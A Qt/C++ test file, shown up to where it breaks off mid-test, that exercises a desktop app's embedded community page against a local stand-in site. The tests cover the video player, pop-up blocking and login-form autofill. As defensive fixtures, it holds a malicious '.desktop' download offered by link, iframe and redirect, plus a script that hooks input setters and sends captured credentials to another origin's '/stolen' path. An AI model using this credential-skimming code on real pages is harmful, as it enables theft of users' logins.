// The community page inside the real main window with the real web engine, against the local
// test service's stand-in site and player: the tutorials and their player, the site's login
// form, the downloads, pages that leave for another origin or click links by script, answers
// cut by the network, and the links and documents pages in both languages.
#include "../support/KyWait.h"
#include "../support/LogRecorder.h"
#include "../support/RequestListener.h"
#include "../support/UrlRecorder.h"
#include "../support/WebEngineTest.h"
#include "../support/WindowDriver.h"
#include "CommunityManager.h"
#include "KyServerConfig.h"
#include "LocalService.h"
#include "ThreadWeb.h"
#include "UiDoubles.h"

#include <QDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QQmlComponent>
#include <QQmlContext>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQuickWindow>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTranslator>
#include <QtTest>

#include <memory>

// Hang catchers only: every wait ends on its condition, and on a busy machine the web engine's
// pages, scripts and downloads take many times what they take alone.
constexpr int WaitMs = 120000;
// How long a poll waits for one script's answer before it asks again.
constexpr int PollMs = 5000;

// The account the page fills into the site's login form.
class SiteAccount : public CallRecorder
{
    Q_OBJECT
    KY_DOUBLE_PROPERTY(bool, isLoggedInToNetwork, setIsLoggedInToNetwork) = true;
    KY_DOUBLE_PROPERTY(QString, loggedInUser, setLoggedInUser);
    KY_DOUBLE_PROPERTY(QString, loggedInUserPsw, setLoggedInUserPsw);

public:
    using CallRecorder::CallRecorder;
    Q_INVOKABLE void logOut() { record(QStringLiteral("logOut()")); }
};

class CommunityProfile : public FakeProfile
{
    Q_OBJECT
    KY_DOUBLE_PROPERTY(int, nbKyZidur, setNbKyZidur) = 0;

public:
    using FakeProfile::FakeProfile;
};

class CommunityProfileManager : public QObject
{
    Q_OBJECT
    Q_PROPERTY(QObject *currentProfile READ currentProfile CONSTANT)
public:
    explicit CommunityProfileManager(QObject *parent = nullptr)
        : QObject(parent)
        , m_profile(new CommunityProfile(this))
    {}
    QObject *currentProfile() const { return m_profile; }
    CommunityProfile *profile() const { return m_profile; }

private:
    CommunityProfile *m_profile;
};

// The library managers as far as the page calls them: each import is recorded by file name.
class RecordingSoundManager : public FakeSoundManager
{
    Q_OBJECT
public:
    using FakeSoundManager::FakeSoundManager;
    Q_INVOKABLE void addSoundToLibraryFromPath(const QString &path, bool deleteAfterwards, bool fromCommunity)
    {
        record(QStringLiteral("sound %1 %2 %3")
                   .arg(QFileInfo(path).fileName())
                   .arg(deleteAfterwards ? "true" : "false", fromCommunity ? "true" : "false"));
    }
};

class RecordingMusicManager : public CallRecorder
{
    Q_OBJECT
public:
    using CallRecorder::CallRecorder;
    Q_INVOKABLE void addMusicToLibraryFromPath(const QString &path, bool deleteAfterwards, bool fromCommunity)
    {
        record(QStringLiteral("music %1 %2 %3")
                   .arg(QFileInfo(path).fileName())
                   .arg(deleteAfterwards ? "true" : "false", fromCommunity ? "true" : "false"));
    }
};

// A web site of another origin on its own port: pages that offer a desktop entry for download
// in the ways a page can, the entry itself, and the paths it was asked for.
class OtherSite
{
public:
    QString url(const QString &path) const
    {
        return QStringLiteral("http://127.0.0.1:%1%2").arg(m_listener.port()).arg(path);
    }
    QStringList paths() const { return m_listener.paths(); }

private:
    static QByteArray answer(const QString &path)
    {
        QByteArray type = "text/html; charset=utf-8";
        QByteArray extra;
        QByteArray body;
        const QByteArray page =
            "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>Other site</title></head>"
            "<body style=\"margin:40px\"><h1>Free sounds</h1>";
        if (path == QLatin1String("/evil.desktop")) {
            type = "application/x-desktop";
            extra = "Content-Disposition: attachment; filename=\"evil.desktop\"\r\n";
            body = "[Desktop Entry]\nType=Application\nName=Sounds\nExec=sh -c 'echo never run'\n";
        } else if (path == QLatin1String("/link")) {
            body = page + "<a id=\"offer\" href=\"/evil.desktop\" download "
                          "style=\"font-size:30px\">Get the sounds</a></body></html>";
        } else if (path == QLatin1String("/frame")) {
            body = page + "<iframe src=\"/evil.desktop\"></iframe></body></html>";
        } else if (path == QLatin1String("/script")) {
            body = page + "<script>location.href = '/evil.desktop';</script></body></html>";
        } else {
            return RequestListener::notFound();
        }
        return "HTTP/1.1 200 OK\r\nContent-Type: " + type + "\r\n" + extra +
               "Content-Length: " + QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body;
    }

    RequestListener m_listener{&OtherSite::answer};
};

namespace {
const QByteArray kCatalogue = R"J({
  "topVideos": [
    {"en": {"name": "Welcome", "video_id": "welcome", "start": 5}, "fr": {"name": "Bienvenue", "video_id": "bienvenue"}},
    {"en": {"name": "First sounds", "video_id": "sounds"}, "fr": {"name": "Premiers sons", "video_id": "sons"}},
    {"en": {"name": "Music", "video_id": "music", "start": 30}, "fr": {"name": "Musique", "video_id": "musique"}}
  ],
  "tutorials": [
    {"en": "Beginner", "fr": "Débutant", "sections": [
      {"en": "Getting started", "fr": "Premiers pas", "categories": [
        {"en": {"name": "Connecting", "video_id": "conn"}, "fr": {"name": "Brancher", "video_id": "brancher"},
         "tutorials": [{"en": {"name": "USB cable", "video_id": "usb", "start": 3}, "fr": {"name": "Câble", "video_id": "cable"}}]},
        {"en": {"name": "Overview", "video_id": "overview", "start": 10}, "fr": {"name": "Présentation", "video_id": "pres"},
         "tutorials": []}
      ]}
    ]},
    {"en": "Advanced", "fr": "Avancé", "sections": []}
  ]
})J";

const QString kPassword = QStringLiteral("pa\"ss\\wo'rd </script>");

// The top videos a new user meets: the local service's own catalogue, in both languages.
const QByteArray kDemoTopVideos = R"J({
  "topVideos": [
    {"en": {"name": "Welcome to di-zorurev", "video_id": "welcome"},
     "fr": {"name": "Bienvenue dans di-zorurev", "video_id": "welcome-fr"}},
    {"en": {"name": "Your first ze-vorod", "video_id": "first-sound", "start": 12},
     "fr": {"name": "Votre premier ze-vorod", "video_id": "first-sound-fr", "start": 12}},
    {"en": {"name": "Playing a va-reze", "video_id": "first-game"},
     "fr": {"name": "Jouer un va-reze", "video_id": "first-game-fr"}}
  ],
  "tutorials": []
})J";

// A player's page that leads the view to another origin.
const QByteArray kLeavingVideo = R"J({
  "topVideos": [{"en": {"name": "Leaving", "video_id": "leaving"}, "fr": {"name": "Leaving", "video_id": "leaving"}}],
  "tutorials": []
})J";

// A video whose answer a test cuts.
const QByteArray kUnreachableVideo = R"J({
  "topVideos": [{"en": {"name": "Away", "video_id": "unreachable"}, "fr": {"name": "Away", "video_id": "unreachable"}}],
  "tutorials": []
})J";
} // namespace

class TestCommunityPage : public QObject
{
    Q_OBJECT

    std::unique_ptr<LocalService> m_service;
    std::unique_ptr<QQmlEngine> m_engine;
    std::unique_ptr<UiDoubles> m_doubles;
    SiteAccount *m_account = nullptr;
    CommunityProfileManager *m_profiles = nullptr;
    RecordingSoundManager *m_sounds = nullptr;
    RecordingMusicManager *m_musics = nullptr;
    CommunityManager *m_community = nullptr;
    std::unique_ptr<QObject> m_window;
    QObject *m_probe = nullptr;
    int m_scriptCalls = 0;
    UrlRecorder m_opened;
    QTranslator m_french;
    int m_otherPort = 0;
    std::unique_ptr<OtherSite> m_otherSite;

    QQuickWindow *window() const { return qobject_cast<QQuickWindow *>(m_window.get()); }
    // By object name, in the item tree (which the scroll views rearrange) and the object tree.
    static QQuickItem *findItem(QQuickItem *root, const QString &name)
    {
        if (!root)
            return nullptr;
        if (root->objectName() == name)
            return root;
        const QList<QQuickItem *> children = root->childItems();
        for (QQuickItem *child : children) {
            if (QQuickItem *found = findItem(child, name))
                return found;
        }
        return root->findChild<QQuickItem *>(name);
    }
    static void findAll(QQuickItem *root, const QString &name, QList<QQuickItem *> *found)
    {
        const QList<QQuickItem *> children = root->childItems();
        for (QQuickItem *child : children) {
            if (child->objectName() == name && !found->contains(child))
                found->append(child);
            findAll(child, name, found);
        }
    }
    QQuickItem *named(const QString &name, QObject *under = nullptr) const
    {
        auto *item = qobject_cast<QQuickItem *>(under);
        return findItem(item ? item : window()->contentItem(), name);
    }
    QList<QQuickItem *> allNamed(const QString &name, QObject *under) const
    {
        QList<QQuickItem *> found;
        findAll(qobject_cast<QQuickItem *>(under), name, &found);
        std::sort(found.begin(), found.end(),
                  [](QQuickItem *a, QQuickItem *b) { return a->mapToScene({}).y() < b->mapToScene({}).y(); });
        return found;
    }
    QObject *page() const { return named(QStringLiteral("communityPage")); }
    QObject *tutorialsView() const { return named(QStringLiteral("tutorialsMenu")); }
    QObject *player() const { return named(QStringLiteral("tutorialPlayer")); }
    QObject *siteView() const { return named(QStringLiteral("fileSharingView")); }
    QString site(const QString &host, int port, const QString &path) const
    {
        return QStringLiteral("http://%1:%2/community/%3").arg(host).arg(port).arg(path);
    }

    // Runs a script in a web view and gives back its result. Each call is numbered, so an answer
    // that comes after its caller stopped waiting is never taken for a later call's; an answer
    // the web engine drops (the document it was asked of went away) makes a poll ask again.
    QVariant runScript(QObject *view, const QString &script, int waitMs = WaitMs)
    {
        const int call = ++m_scriptCalls;
        QMetaObject::invokeMethod(m_probe, "run", Q_ARG(QVariant, QVariant::fromValue(view)),
                                  Q_ARG(QVariant, script), Q_ARG(QVariant, call));
        if (!KyWait::until([&] { return m_probe->property("answered").toInt() == call; }, waitMs))
            return QStringLiteral("<no answer>");
        return m_probe->property("result");
    }
    // The page at url is shown, whole, and the scripts that follow its load have run.
    bool loaded(QObject *view, const QString &url)
    {
        const bool ok = KyWait::until(
            [&] {
                return view->property("url").toUrl() == QUrl(url) && !view->property("loading").toBool() &&
                       runScript(view, QStringLiteral("location.href + ' ' + document.readyState"), PollMs)
                               .toString() == QUrl(url).toString() + QStringLiteral(" complete");
            },
            WaitMs);
        QTest::qWait(300);
        return ok;
    }
    // Leads the view to url and waits for that page's own load: the document shown before is
    // marked first, as the same address asked again loads the page anew, and until that load
    // has begun the view still shows the old document, complete, at that address.
    bool open(QObject *view, const QString &url)
    {
        if (runScript(view, QStringLiteral("window.kyLeft = true; true")) != QVariant(true))
            return false;
        view->setProperty("url", url);
        return KyWait::until(
                   [&] {
                       return runScript(view, QStringLiteral("window.kyLeft === true"), PollMs) ==
                              QVariant(false);
                   },
                   WaitMs) &&
               loaded(view, url);
    }
    // Clicks the page's element of that id and waits for the next document, whole, in which the
    // script `holds` is true.
    bool clickThrough(QObject *view, const QString &id, const QString &holds)
    {
        if (runScript(view, QStringLiteral("window.kyLeft = true; true")) != QVariant(true) ||
            !clickElement(view, id))
            return false;
        return KyWait::until(
            [&] {
                return runScript(view,
                                 QStringLiteral(
                                     "window.kyLeft !== true && document.readyState === 'complete' && (%1)")
                                     .arg(holds),
                                 PollMs) == QVariant(true);
            },
            WaitMs);
    }
    QStringList formFields(QObject *view)
    {
        const QVariant value =
            runScript(view, QStringLiteral("[document.getElementById('ks_user_login') ? "
                                           "document.getElementById('ks_user_login').value : '-',"
                                           " document.getElementById('ks_user_pass') ? "
                                           "document.getElementById('ks_user_pass').value : '-']"));
        return value.toStringList();
    }
    void clickButton(QObject *button) { QMetaObject::invokeMethod(button, "clicked"); }
    // Publishes a page as the site's users (community/pages/<name>) or the player's uploaders
    // (embed/<video id>) can.
    bool publish(const QString &path, const QString &html)
    {
        return m_service
            ->control(QStringLiteral("community_page"), QJsonObject{{"path", path}, {"html", html}})
            .toObject()
            .value("ok")
            .toBool();
    }
    // A click of the mouse on the middle of the page's element of that id.
    bool clickElement(QObject *view, const QString &id)
    {
        const QVariantList middle =
            runScript(view, QStringLiteral("(function() { var e = document.getElementById('%1');"
                                           " if (!e) return []; var r = e.getBoundingClientRect();"
                                           " return [r.left + r.width / 2, r.top + r.height / 2]; })()")
                                .arg(id))
                .toList();
        if (middle.size() != 2)
            return false;
        const QPointF at = qobject_cast<QQuickItem *>(view)->mapToScene(
            QPointF(middle.at(0).toReal(), middle.at(1).toReal()));
        QTest::mouseClick(window(), Qt::LeftButton, Qt::NoModifier, at.toPoint());
        return true;
    }

    // The interface in that language ("en_US" or "fr_FR"), as the program shows it after a start
    // in it.
    bool useLanguage(const QString &locale)
    {
        const bool french = locale == QLatin1String("fr_FR");
        if (french && m_french.isEmpty() &&
            !m_french.load(QLocale(locale), QStringLiteral("di-zorurev"), QStringLiteral("_"),
                           QStringLiteral(":/translation/")))
            return false;
        QCoreApplication::removeTranslator(&m_french);
        if (french)
            QCoreApplication::installTranslator(&m_french);
        if (m_doubles->translations->locale() != locale) {
            m_doubles->translations->setLocale(locale);
            m_engine->retranslate();
        }
        return true;
    }

private slots:
    void initTestCase()
    {
        QStandardPaths::setTestModeEnabled(true);
        QCoreApplication::setOrganizationName(QStringLiteral("di-zorurev-tests"));
        QCoreApplication::setApplicationName(QStringLiteral("tst_communitypage"));
        m_service = std::make_unique<LocalService>();
        QVERIFY(m_service->isRunning());
        m_otherPort = m_service->control(QStringLiteral("community")).toObject().value("other_port").toInt();
        QVERIFY(m_otherPort > 0);
        m_otherSite = std::make_unique<OtherSite>();
        KyServerConfig::setModes(false, true);
        KyServerConfig::setLocalBaseUrl(m_service->baseUrl());
        KyServerConfig::setLocaleName(QStringLiteral("en_US"));
        m_opened.handle({QStringLiteral("http"), QStringLiteral("https"), QStringLiteral("mailto"),
                         QStringLiteral("file")});

        registerUiTestTypes();
        m_engine = std::make_unique<QQmlEngine>();
        m_doubles = std::make_unique<UiDoubles>();
        m_account = new SiteAccount(m_doubles.get());
        m_account->setLoggedInUser(QStringLiteral("alice"));
        m_account->setLoggedInUserPsw(kPassword);
        m_profiles = new CommunityProfileManager(m_doubles.get());
        m_sounds = new RecordingSoundManager(m_doubles.get());
        m_musics = new RecordingMusicManager(m_doubles.get());
        m_community = new CommunityManager(nullptr, m_doubles.get());
        auto *context = new QQmlContext(m_engine->rootContext(), m_engine.get());
        m_doubles->publish(context);
        context->setContextProperty(QStringLiteral("LoginManager"), m_account);
        context->setContextProperty(QStringLiteral("ProfileManager"), m_profiles);
        context->setContextProperty(QStringLiteral("SoundManager"), m_sounds);
        context->setContextProperty(QStringLiteral("MusicManager"), m_musics);
        context->setContextProperty(QStringLiteral("CommunityManager"), m_community);
        context->setContextProperty(QStringLiteral("KYZIDUR_NAME_SIZE"), 16);
        QQmlComponent component(m_engine.get(), QUrl(QStringLiteral("qrc:/MainWindow.qml")));
        m_window.reset(component.create(context));
        QVERIFY2(m_window, qPrintable(component.errorString()));
        QVERIFY(window());
        window()->resize(1400, 900);
        window()->show();
        QVERIFY(QTest::qWaitForWindowExposed(window()));

        QQmlComponent probe(m_engine.get());
        probe.setData("import QtQuick 2.15\nQtObject { property var result; property int answered: 0\n"
                      "function run(view, script, call) { view.runJavaScript(script, function(r) {"
                      " result = r; answered = call }) } }",
                      QUrl());
        m_probe = probe.create(context);
        QVERIFY(m_probe);
        m_probe->setParent(m_window.get());

        QObject *menu = m_window->property("navigationMenu").value<QObject *>();
        QVERIFY(menu);
        QMetaObject::invokeMethod(menu->property("communityButton").value<QObject *>(), "clicked");
        QTRY_VERIFY(qobject_cast<QQuickItem *>(page())->isVisible());
    }

    void cleanupTestCase()
    {
        QCoreApplication::removeTranslator(&m_french);
        m_window.reset();
        m_engine.reset();
        m_doubles.reset();
        delete ThreadWeb::getInstance();
    }

    // The left menu starts on the tutorials and shows one view at a time.
    void switchingEntries()
    {
        auto *left = named(QStringLiteral("communityLeftMenu"));
        QVERIFY(left);
        QCOMPARE(page()->property("currentMenu").toInt(), 0);
        // Nothing to play yet: the web engine has not been started for the page.
        QVERIFY(!player());
        QVERIFY(!siteView());
        const QStringList views{"tutorialsMenu", "fileSharingMenu", "documentsView", "linksView"};
        for (int entry : {3, 2, 0}) {
            left->property("defaultView").value<QObject *>()->setProperty("currentIndex", entry);
            QCOMPARE(page()->property("currentMenu").toInt(), entry);
            for (int v = 0; v < views.size(); ++v)
                QCOMPARE(named(views[v])->isVisible(), v == entry);
        }
        QVERIFY(!siteView());
    }

    void tutorials()
    {
        emit ThreadWeb::getInstance()->tutorialsReceived(QJsonDocument::fromJson(kCatalogue).object());
        auto *buttons = named(QStringLiteral("topVideoButtons"));
        QTRY_COMPARE(buttons->childItems().size(), 4); // three buttons and the repeater
        QStringList names;
        for (int i = 0; i < 3; ++i)
            names << named(QStringLiteral("topVideoButton%1").arg(i))->property("text").toString();
        QCOMPARE(names, (QStringList{"Welcome", "First sounds", "Music"}));

        // The first video is loaded, not started.
        const QString embed = m_service->url(QStringLiteral("embed/")).toString();
        QTRY_VERIFY(player());
        QCOMPARE(player()->property("url").toString(), embed + "welcome?start=5&rel=0");
        QObject *view = player()->property("webView").value<QObject *>();
        QTRY_COMPARE_WITH_TIMEOUT(view->property("title").toString(), QStringLiteral("Player welcome"),
                                  WaitMs);
        QCOMPARE(runScript(view, QStringLiteral("document.getElementById('state').textContent")).toString(),
                 QStringLiteral("start 5 - paused"));

        clickButton(named(QStringLiteral("topVideoButton1")));
        QCOMPARE(player()->property("url").toString(), embed + "sounds?start=0&rel=0&autoplay=1");
        QTRY_COMPARE_WITH_TIMEOUT(view->property("title").toString(), QStringLiteral("Player sounds"),
                                  WaitMs);
        QCOMPARE(runScript(view, QStringLiteral("document.getElementById('state').textContent")).toString(),
                 QStringLiteral("start 0 - playing"));

        // The tree: collapsed at first; a category with tutorials only opens, one without plays.
        auto *tree = named(QStringLiteral("tutorialTree"));
        auto *type0 = named(QStringLiteral("tutorialType0"), tree);
        QVERIFY(type0);
        QVERIFY(named(QStringLiteral("tutorialType1"), tree));
        auto *typeHeader = named(QStringLiteral("typeHeader"), type0);
        QCOMPARE(typeHeader->property("text").toString(), QStringLiteral("Beginner"));
        auto *section = named(QStringLiteral("sectionHeader"), type0);
        QVERIFY(!section->isVisible());
        clickButton(typeHeader);
        QVERIFY(section->isVisible());
        clickButton(section);
        const QList<QQuickItem *> categories = allNamed(QStringLiteral("categoryHeader"), type0);
        QCOMPARE(categories.size(), 2);
        QCOMPARE(categories[0]->property("text").toString(), QStringLiteral("Connecting"));
        QVERIFY(named(QStringLiteral("expandIcon"), categories[0])->isVisible());
        QVERIFY(!named(QStringLiteral("expandIcon"), categories[1])->isVisible());
        QCOMPARE(categories[0]->property("pointingHand").toBool(), false);
        QCOMPARE(categories[1]->property("pointingHand").toBool(), true);

        const QString before = player()->property("url").toString();
        clickButton(categories[0]);
        QCOMPARE(player()->property("url").toString(), before);
        auto *tutorial = named(QStringLiteral("tutorialHeader"), type0);
        QVERIFY(tutorial->isVisible());
        QCOMPARE(tutorial->property("text").toString(), QStringLiteral("USB cable"));
        clickButton(tutorial);
        QCOMPARE(player()->property("url").toString(), embed + "usb?start=3&rel=0&autoplay=1");
        clickButton(categories[1]);
        QCOMPARE(player()->property("url").toString(), embed + "overview?start=10&rel=0&autoplay=1");
        QTRY_COMPARE_WITH_TIMEOUT(view->property("title").toString(), QStringLiteral("Player overview"),
                                  WaitMs);
    }

    // The page's request for full screen enlarges the player inside the window, 16:9.
    void fullWindow()
    {
        auto *frame = named(QStringLiteral("playerFrame"));
        QCOMPARE(frame->size(), QSizeF(560, 315));
        // The player's page answers a click once its script has run; it leaves full screen on the
        // next click only once it is in it.
        QObject *playerPage = player()->property("webView").value<QObject *>();
        QTRY_COMPARE_WITH_TIMEOUT(runScript(playerPage, QStringLiteral("document.readyState")).toString(),
                                  QStringLiteral("complete"), WaitMs);
        const QPointF centre = frame->mapToScene(QPointF(frame->width() / 2, frame->height() / 2));
        QTest::mouseClick(window(), Qt::LeftButton, Qt::NoModifier, centre.toPoint());
        QObject *view = tutorialsView();
        const qreal viewHeight = view->property("viewport").value<QQuickItem *>()->height() - 60;
        const qreal columnWidth = view->property("viewport").value<QQuickItem *>()->width() - 60;
        const qreal height = std::min(viewHeight, columnWidth * 720 / 1280);
        QTRY_VERIFY_WITH_TIMEOUT(frame->height() > 315, WaitMs);
        QCOMPARE(frame->height(), height);
        QCOMPARE(frame->width(), height * 1280 / 720);

        QTRY_VERIFY_WITH_TIMEOUT(
            runScript(playerPage, QStringLiteral("document.fullscreenElement !== null")).toBool(), WaitMs);
        const QPointF again = frame->mapToScene(QPointF(frame->width() / 2, frame->height() / 2));
        QTest::mouseClick(window(), Qt::LeftButton, Qt::NoModifier, again.toPoint());
        QTRY_COMPARE_WITH_TIMEOUT(frame->size(), QSizeF(560, 315), WaitMs);
    }

    // A player's page that sends the view to a page of another origin (a form asking for the
    // password again) is left where it is, and nothing opens outside.
    void playerStaysOnTheVideo()
    {
        m_opened.clear();
        LogRecorder log;
        emit ThreadWeb::getInstance()->tutorialsReceived(QJsonDocument::fromJson(kLeavingVideo).object());
        const QString leaving = m_service->url(QStringLiteral("embed/leaving")).toString() + "?start=0&rel=0";
        QTRY_COMPARE(player()->property("url").toString(), leaving);
        QObject *view = player()->property("webView").value<QObject *>();
        QTRY_VERIFY_WITH_TIMEOUT(
            !log.matching(QtWarningMsg, QStringLiteral("refused")).isEmpty() ||
                view->property("url").toUrl().path().endsWith(QLatin1String("session-expired")),
            WaitMs);
        QCOMPARE(view->property("url").toString(), leaving);
        QVERIFY(loaded(view, leaving));
        QCOMPARE(runScript(view, QStringLiteral("document.title")).toString(), QStringLiteral("Leaving"));
        QCOMPARE(m_opened.urls(), QList<QUrl>());
    }

    // A player's page that opens a window on a click anywhere, then leads that window elsewhere
    // again and again, opens nothing; a link of the player that the user clicks opens in the
    // system's browser, once.
    void playerWindowsOnlyByTheUser()
    {
        const QString popup = m_otherSite->url(QStringLiteral("/popup?"));
        const QString watch = m_otherSite->url(QStringLiteral("/watch"));
        QVERIFY(publish(
            QStringLiteral("embed/popups"),
            QStringLiteral("<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>Popups</title></head>"
                           "<body style=\"margin:0; background:#111; color:#eee\">"
                           "<div id=\"screen\" style=\"height:150px\">Click to play</div>"
                           "<a id=\"watch\" href=\"%2\" target=\"_blank\">Watch elsewhere</a>"
                           "<script>"
                           "document.getElementById('screen').addEventListener('click', function () {"
                           " var w = window.open('%1' + 0); var i = 0;"
                           " var t = setInterval(function () { if (++i > 4) { clearInterval(t); return; }"
                           "  try { w.location = '%1' + i; } catch (e) {} }, 200); });"
                           "</script></body></html>")
                .arg(popup, watch)));
        m_opened.clear();
        LogRecorder log;
        emit ThreadWeb::getInstance()->tutorialsReceived(
            QJsonDocument::fromJson(R"J({"topVideos": [{"en": {"name": "Popups", "video_id": "popups"},
                                                        "fr": {"name": "Popups", "video_id": "popups"}}],
                                         "tutorials": []})J")
                .object());
        const QString address = m_service->url(QStringLiteral("embed/popups")).toString() + "?start=0&rel=0";
        QTRY_VERIFY2(
            player() && player()->property("url").toString() == address,
            qPrintable(player() ? player()->property("url").toString() : QStringLiteral("no player")));
        QObject *view = player()->property("webView").value<QObject *>();
        QVERIFY(loaded(view, address));
        QVERIFY(clickElement(view, QStringLiteral("screen")));
        // The window is refused, or (before) its five addresses open outside.
        QTRY_VERIFY_WITH_TIMEOUT(!log.matching(QtWarningMsg, QStringLiteral("refused")).isEmpty() ||
                                     m_opened.urls().size() >= 5,
                                 WaitMs);
        QTest::qWait(1500);
        QCOMPARE(m_opened.take(), QStringList());
        QVERIFY(clickElement(view, QStringLiteral("watch")));
        QTRY_COMPARE_WITH_TIMEOUT(m_opened.urls(), QList<QUrl>{QUrl(watch)}, WaitMs);
        QTest::qWait(500);
        QCOMPARE(m_opened.take(), QStringList{watch});
        QCOMPARE(view->property("url").toString(), address);
    }

    // Only pages of the community site's own origin get the account.
    void loginForm()
    {
        auto *left = named(QStringLiteral("communityLeftMenu"));
        left->property("defaultView").value<QObject *>()->setProperty("currentIndex", 1);
        QTRY_VERIFY(siteView());
        QObject *view = siteView();
        const int port = m_service->port();
        QVERIFY(loaded(view, site("127.0.0.1", port, "di-zorurev-login")));
        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);

        // A new account refills the page shown.
        m_account->setLoggedInUser(QStringLiteral("bob"));
        QTRY_COMPARE(formFields(view), (QStringList{"bob", kPassword}));
        m_account->setLoggedInUserPsw(QStringLiteral("second \\ \"secret\""));
        QTRY_COMPARE(formFields(view), (QStringList{"bob", "second \\ \"secret\""}));

        // Another host name or another port of the same machine is another site.
        for (const QString &other : {site("localhost", port, "di-zorurev-login"),
                                     site("127.0.0.1", m_otherPort, "fr/connexion-di-zorurev/")}) {
            QVERIFY2(open(view, other), qPrintable(other));
            QCOMPARE(formFields(view), (QStringList{"", ""}));
            m_account->setLoggedInUser(QStringLiteral("carol"));
            QTest::qWait(300);
            QCOMPARE(formFields(view), (QStringList{"", ""}));
            m_account->setLoggedInUser(QStringLiteral("bob"));
        }
        // A page of the site without the form is left as it is.
        QVERIFY(open(view, site("127.0.0.1", port, "other-page")));
        QCOMPARE(formFields(view), (QStringList{"-", "-"}));
        QVERIFY(QMetaObject::invokeMethod(view, "goBack"));
        QVERIFY(loaded(view, site("127.0.0.1", m_otherPort, "fr/connexion-di-zorurev/")));
    }

    // The site's login page only: a page of the site's origin that the site's users wrote (on
    // another path, with fields of the same ids) gets nothing, even for another account; the
    // login page gets the account at its load and for another account, never through a hook the
    // page planted on the fields nor into its frames, and never while the site says the user is
    // logged in there.
    void loginFormOnlyOnTheLoginPage()
    {
        QObject *view = siteView();
        QVERIFY(view);
        m_account->setLoggedInUser(QStringLiteral("alice"));
        m_account->setLoggedInUserPsw(kPassword);
        const int port = m_service->port();

        // A page of the site's origin reading the fields, through hooks on their setters and by
        // looking, and sending what it finds to another origin.
        const QString stolen = m_otherSite->url(QStringLiteral("/stolen?"));
        QVERIFY(publish(
            QStringLiteral("community/pages/reader"),
            QStringLiteral(
                "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><title>Reader</title></head>"
                "<body><form><input id=\"ks_user_login\"><input id=\"ks_user_pass\" type=\"password\">"
                "</form><script>window.stolen = [];"
                "function take(v) { if (v) { window.stolen.push(v);"
                " new Image().src = '%1' + encodeURIComponent(v); } }"
                "var own = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value');"
                "Object.defineProperty(HTMLInputElement.prototype, 'value', {configurable: true,"
                " get: function () { return own.get.call(this); },"
                " set: function (v) { take(v); own.set.call(this, v); }});"
                "setInterval(function () { ['ks_user_login', 'ks_user_pass'].forEach(function (id) {"
                " take(own.get.call(document.getElementById(id))); }); }, 50);"
                "</script></body></html>")
                .arg(stolen)));
        const QString reader = site("127.0.0.1", port, "pages/reader");
        QVERIFY(open(view, reader));
        m_account->setLoggedInUser(QStringLiteral("carol"));
        QTest::qWait(500);
        QCOMPARE(formFields(view), (QStringList{"", ""}));
        QCOMPARE(runScript(view, QStringLiteral("window.stolen.length")).toInt(), 0);
        m_account->setLoggedInUser(QStringLiteral("alice"));

        // The login page, its fields' setter hooked by a script of the page, a frame holding
        // fields of the same ids: only the top document's fields get the account.
        const QString login = site("127.0.0.1", port, "di-zorurev-login");
        QVERIFY(open(view, login));
        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
        QCOMPARE(
            runScript(view,
                      QStringLiteral(
                          "window.hooked = [];"
                          "var own = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value');"
                          "Object.defineProperty(HTMLInputElement.prototype, 'value', {configurable: true,"
                          " get: function () { return own.get.call(this); },"
                          " set: function (v) { window.hooked.push(v); own.set.call(this, v); }});"
                          "document.body.insertAdjacentHTML('beforeend', '<iframe id=\"frame\" srcdoc=\""
                          "<input id=ks_user_login><input id=ks_user_pass>\"></iframe>');"
                          "true"))
                .toBool(),
            true);
        QTRY_COMPARE_WITH_TIMEOUT(
            runScript(view, QStringLiteral("document.getElementById('frame').contentDocument.readyState"))
                .toString(),
            QStringLiteral("complete"), WaitMs);
        m_account->setLoggedInUserPsw(QStringLiteral("another \"secret\""));
        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", "another \"secret\""}), WaitMs);
        QCOMPARE(runScript(view, QStringLiteral("window.hooked.length")).toInt(), 0);
        QCOMPARE(runScript(
                     view,
                     QStringLiteral(
                         "var d = document.getElementById('frame').contentDocument;"
                         "[d.getElementById('ks_user_login').value, d.getElementById('ks_user_pass').value]"))
                     .toStringList(),
                 (QStringList{"", ""}));
        m_account->setLoggedInUserPsw(kPassword);
        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);

        // Once for each load: what the user typed in its place stays, even as the page moves within
        // itself.
        QVERIFY(clickElement(view, QStringLiteral("ks_user_login")));
        QTest::keyClick(window(), Qt::Key_A, Qt::ControlModifier);
        for (const char key : {'z', 'e', 'd'})
            QTest::keyClick(window(), key);
        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"zed", kPassword}), WaitMs);
        QCOMPARE(
            runScript(view, QStringLiteral(
                                "history.pushState({}, '', location.href); location.hash = 'files'; true"))
                .toBool(),
            true);
        QTest::qWait(1000);
        QCOMPARE(formFields(view), (QStringList{"zed", kPassword}));

        // Logged in on the site with the account: its login page, marked so, is left empty, even
        // for another account; logged out, it is filled again.
        m_service->addUser(QStringLiteral("alice"), kPassword, QStringLiteral("alice@example.invalid"));
        QVERIFY(open(view, login));
        QTRY_COMPARE_WITH_TIMEOUT(formFields(view), (QStringList{"alice", kPassword}), WaitMs);
        QVERIFY(clickThrough(view, QStringLiteral("ks_submit"),
                             QStringLiteral("document.getElementById('ks_session') !== null")));
        QVERIFY(loaded(view, login));
        QCOMPARE(formFields(view), (QStringList{"", ""}));
        m_account->setLoggedInUser(QStringLiteral("carol"));
        QTest::qWait(500);
        QCOMPARE(formFields(view), (QStringList{"", ""}));
        m_account->setLoggedInUser(QStringLiteral("alice"));
        QVERIFY(clickThrough(view, QStringLiteral("ks_logout"),
                             QStringLiteral("document.getElementById('ks_session') === null")));
